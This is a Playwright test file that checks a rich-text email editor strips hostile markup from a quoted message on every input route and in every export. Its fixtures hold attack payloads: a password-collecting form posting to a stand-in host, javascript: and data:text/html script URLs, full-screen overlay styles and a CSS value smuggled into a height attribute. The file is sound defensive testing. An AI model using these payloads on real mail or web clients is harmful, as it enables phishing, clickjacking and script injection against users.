/*
 * Brings one hostile mail body into the editor by several routes and demands the same result from
 * each: nothing that runs, covers the page, restyles it or sends data, while the harmless link,
 * text and picture remain. A single audit function runs in the browser, first on the live editor
 * and then on each exported HTML string, and its counts are compared with one expected record.
 * After that the test clicks the quoted link and checks that the page stayed put and which hosts
 * were contacted. The last test exports JSON directly, without loading it as the document.
 */
import type { Page } from '@playwright/test';
import { baseOptions, inEditor, openEditorPage } from './editor-page-harness';
import { expect, test } from './harness';

// A reply quoting a hostile sender: an HTML block with a form, a style sheet, pinned covers and a
// link; a full-screen frame; a data: link and script images beside a real inline picture.
const COVER = 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999';
/**
 * The style sheet would show at once if it leaked: it recolours the page's body and hides its
 * paragraphs.
 */
const BLOCK =
  '<p>block</p><style>body { background: rgb(1, 2, 3) } p { display: none }</style>' +
  '<form action="https://collect.example/steal"><input name="pw" value="x"><button>Send</button></form>' +
  `<a id="away" href="https://away.example/">away</a><div style="${COVER}">cover</div>` +
  '<div style="position:sticky;top:0">sticky</div>';
/**
 * An https frame may stay, and so may its size and border; the rest of its style has to go.
 */
const FRAME = `<iframe src="https://player.example/v" style="${COVER};border:2px solid red"></iframe>`;
/**
 * A data: address that is legitimate, so refusing the whole scheme for images would fail the test.
 */
const PICTURE = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
const HOSTILE =
  `<p>before</p><div rte-html-string="">${BLOCK}</div><p>${FRAME}</p>` +
  '<p><a href="data:text/html,<script>parent.__ran=1</script>">data link</a>' +
  `<img src="javascript:parent.__ran=1"><img src="${PICTURE}"></p>`;

/**
 * JSON does not pass through the HTML parser, so these attributes reach the nodes as written. The
 * height carries a second declaration: pasted into a style string, "1;top:0" would also set `top`.
 * The link hides its scheme behind a leading space and capitals.
 */
const HOSTILE_JSON = {
  type: 'doc',
  content: [
    { type: 'html', attrs: { htmlString: BLOCK } },
    {
      type: 'paragraph',
      content: [
        {
          type: 'embed',
          attrs: {
            id: 'rte-embed-1',
            iframeString: `<iframe src="data:text/html,<script>parent.__ran=1</script>" style="${COVER}"></iframe>`,
          },
        },
        {
          type: 'embed',
          attrs: {
            id: 'rte-embed-2',
            src: 'data:text/html,<b>x</b>',
            width: 10,
            height: '1;top:0',
          },
        },
        {
          type: 'text',
          text: 'data link',
          marks: [{ type: 'link', attrs: { href: ' DATA:text/html,<script>1</script>' } }],
        },
        { type: 'image', attrs: { src: 'javascript:parent.__ran=1' } },
        { type: 'image', attrs: { src: PICTURE } },
      ],
    },
  ],
};

/**
 * The features for blocks, frames and images are on, so content cannot pass the audit merely
 * because its node type is missing.
 */
const options = () =>
  baseOptions({
    formats: ['strong', 'em', 'link'],
    features: ['html', 'embed', 'video', { name: 'images' }],
  });

/** What must not be in the markup, counted; and what must stay. */
function audit(html: string | null) {
  // Null means the live editor; a string is parsed into a separate document, where scripts do not
  // run. Playwright sends this function to the browser as source text, so it may use nothing from
  // the module around it.
  const root =
    html === null
      ? (document.querySelector('.ui-rte-editor') as HTMLElement)
      : new DOMParser().parseFromString(html, 'text/html').body;
  const all = Array.from(root.querySelectorAll<HTMLElement>('*'));
  // Reduces an address to its scheme: " DATA:text/html,x" loses the space, is lower-cased and
  // gives "data". A missing address gives an empty string, and one without a colon comes back
  // whole.
  const scheme = (url: string | null) =>
    (url ?? '')
      // biome-ignore lint/suspicious/noControlCharactersInRegex: what a lenient reader skips
      .replace(/[\s\u0000-\u001f]/g, '')
      .toLowerCase()
      .split(':')[0];
  // The computed style also catches positions set by a style sheet. A parsed export is not
  // rendered, so there only the inline style can be asked.
  const pinned = (el: HTMLElement) =>
    /fixed|sticky/.test(el.style.position) ||
    (html === null && /fixed|sticky/.test(getComputedStyle(el).position));
  // Iterating a style yields longhand names: "border:2px solid red" comes out as border-top-width
  // and its relatives, which is why the filter below tests for the prefix.
  const frameStyle = Array.from(root.querySelectorAll('iframe')).flatMap((f) =>
    Array.from(f.style),
  );
  // The lists hold the offending values themselves, so a failure shows what got through. A frame
  // without an address is accepted, one with any scheme but https is not; images are listed only
  // for javascript:.
  return {
    controls: root.querySelectorAll('form, input, button, select, textarea').length,
    styleElements: root.querySelectorAll('style').length,
    pinned: all.filter(pinned).length,
    frameStyle: frameStyle.filter((p) => !/^(?:(?:min-|max-)?(?:width|height)|border)/.test(p)),
    scriptLinks: Array.from(root.querySelectorAll('a'))
      .map((a) => a.getAttribute('href'))
      .filter((h) => ['data', 'javascript'].includes(scheme(h))),
    scriptFrames: Array.from(root.querySelectorAll('iframe'))
      .map((f) => f.getAttribute('src'))
      .filter((s) => s !== null && scheme(s) !== 'https'),
    scriptImages: Array.from(root.querySelectorAll('img'))
      .map((i) => i.getAttribute('src'))
      .filter((s) => scheme(s) === 'javascript'),
    blockLinks: root.querySelectorAll('[rte-html-string] a[href="https://away.example/"]').length,
    blockText: root.querySelector('[rte-html-string]')?.textContent?.includes('block') ?? false,
  };
}

/**
 * The last two entries keep the test from passing when the whole block is thrown away: its link
 * and text must still be there.
 */
const CLEAN = {
  controls: 0,
  styleElements: 0,
  pinned: 0,
  frameStyle: [],
  scriptLinks: [],
  scriptFrames: [],
  scriptImages: [],
  blockLinks: 1,
  blockText: true,
};

/** The three export forms: plain, inline styles, dark theme. The page's own sheet comes from the
 * asset origin, whose rules the test page may not read; a same-origin copy serves. */
const EXPORTS = `(async () => {
  const styleSheet = new CSSStyleSheet();
  styleSheet.replaceSync(await (await fetch('/rte.css')).text());
  return [
    editor.getHTML(),
    editor.getHTML({ inlineStyles: true, styleSheet }),
    editor.getHTML({ isDarkThemeEnabled: true, inlineStyles: true, styleSheet, cssVariables: false }),
  ];
})()`;

async function paste(page: Page, html: string) {
  // The click puts the cursor in the last paragraph, which is where the paste goes.
  await page.locator('.ui-rte-editor p').last().click();
  // A scripted paste event makes the browser insert nothing by itself, so whatever appears was put
  // there by the page's own handler. It bubbles and can be cancelled, as a user's paste can.
  await page.evaluate((html) => {
    const clipboardData = new DataTransfer();
    clipboardData.setData('text/html', html);
    clipboardData.setData('text/plain', 'pasted');
    const el = document.querySelector('.ui-rte-editor')!;
    el.dispatchEvent(
      new ClipboardEvent('paste', { clipboardData, bubbles: true, cancelable: true }),
    );
  }, html);
}

/**
 * A route either supplies the initial content through `start` or acts on an already open reply
 * through `run`. `JSON.stringify` turns the body into a literal that fits into the evaluated
 * source.
 */
const routes: { title: string; start?: string; run?: (page: Page) => Promise<unknown> }[] = [
  { title: 'initial content', start: HOSTILE },
  { title: 'setHTML', run: (page) => inEditor(page, `setHTML([${JSON.stringify(HOSTILE)}])`) },
  {
    title: 'insertHTML',
    run: (page) => inEditor(page, `editor.insertHTML(${JSON.stringify(HOSTILE)})`),
  },
  { title: 'paste', run: (page) => paste(page, HOSTILE) },
  {
    title: 'JSON',
    run: (page) => inEditor(page, `editor.setJSON(${JSON.stringify(HOSTILE_JSON)})`),
  },
];

test.describe('mail content stays inside the editor', () => {
  for (const route of routes) {
    test(`through ${route.title}`, async ({ page, origin }) => {
      const outside: string[] = [];
      // Registered before the page opens, so requests made while the initial content loads are
      // recorded too.
      page.on('request', (r) => {
        if (!/appassets|127\.0\.0\.1|localhost/.test(new URL(r.url()).host)) outside.push(r.url());
      });
      await openEditorPage(page, origin, {
        options: route.start
          ? { ...options(), content: route.start, isHTMLContent: true }
          : { ...options(), content: '<p>reply</p>', isHTMLContent: true },
      });
      // A leaked style block would change the body's colour or add to the number of sheets.
      const look = () =>
        page.evaluate(() => [
          getComputedStyle(document.body).backgroundColor,
          document.styleSheets.length,
        ]);
      const pageLook = await look();
      await route.run?.(page);
      // Waits for the block to be drawn; auditing earlier could look at an editor that does not
      // hold the content yet.
      await expect(page.locator('.ui-rte-editor [rte-html-string]')).toHaveCount(1);

      expect(await page.evaluate(audit, null)).toEqual(CLEAN);
      expect(await look()).toEqual(pageLook);
      const exports = await inEditor<string[]>(page, EXPORTS);
      for (const html of exports) {
        expect(await page.evaluate(audit, html)).toEqual(CLEAN);
        // The sender's picture stays; their script images do not.
        expect(html).toContain(`src="${PICTURE}"`);
      }

      // Real taps on the block's link leave the page where it is. The first selects the block,
      // which scrolls it, and a tap whose press lands while the block is drawn again reaches no
      // element: the page taps until one has reached the link (each press after the page's
      // paused clock has moved on, so none counts as a double click). Every tap is checked.
      await page.evaluate(() => {
        // These marks live on the window, so a navigation or reload would lose them. The listener
        // sits on the window and hears a click after the handlers further in, so
        // `defaultPrevented` shows what they decided.
        const w = window as unknown as { __alive: boolean; __taps: [string, boolean][] };
        w.__alive = true;
        w.__taps = [];
        window.addEventListener('click', (e) => {
          w.__taps.push([(e.target as Element).localName, e.defaultPrevented]);
        });
      });
      const link = page.locator('.ui-rte-editor [rte-html-string] a');
      const tapsSoFar = () =>
        page.evaluate(() => (window as unknown as { __taps: [string, boolean][] }).__taps);
      await expect(async () => {
        await link.click();
        await page.clock.runFor(1_000);
        expect((await tapsSoFar()).filter(([target]) => target === 'a')).toContainEqual([
          'a',
          true,
        ]);
      }).toPass({ timeout: 20_000 });
      const taps = await tapsSoFar();
      expect(taps.filter(([target, prevented]) => target === 'a' && !prevented)).toEqual([]);
      expect(await page.evaluate(() => (window as unknown as { __alive: boolean }).__alive)).toBe(
        true,
      );
      expect(page.url()).toBe(`${origin}/index.html`);
      // The scripts in the content write to `parent`, which in a top-level page is the window
      // itself.
      expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBe(
        undefined,
      );
      // The quoted player frame may load; a request to the form's or the link's host may not
      // appear.
      expect(outside.filter((u) => !u.startsWith('https://player.example/'))).toEqual([]);
    });
  }

  test('the entry object exports JSON content with the same rules', async ({ page, origin }) => {
    await openEditorPage(page, origin, { options: options() });
    // The JSON goes straight to the exporter, so the rules cannot depend on the document having
    // been loaded into the editor first.
    const html = await inEditor<string>(
      page,
      `RichTextEditor.getHTML(${JSON.stringify(HOSTILE_JSON)}, editor.options)`,
    );
    expect(await page.evaluate(audit, html)).toEqual(CLEAN);
    // Both frames and the link used such an address; the inline picture starts with "data:image"
    // and does not match.
    expect(html).not.toContain('data:text');
  });
});
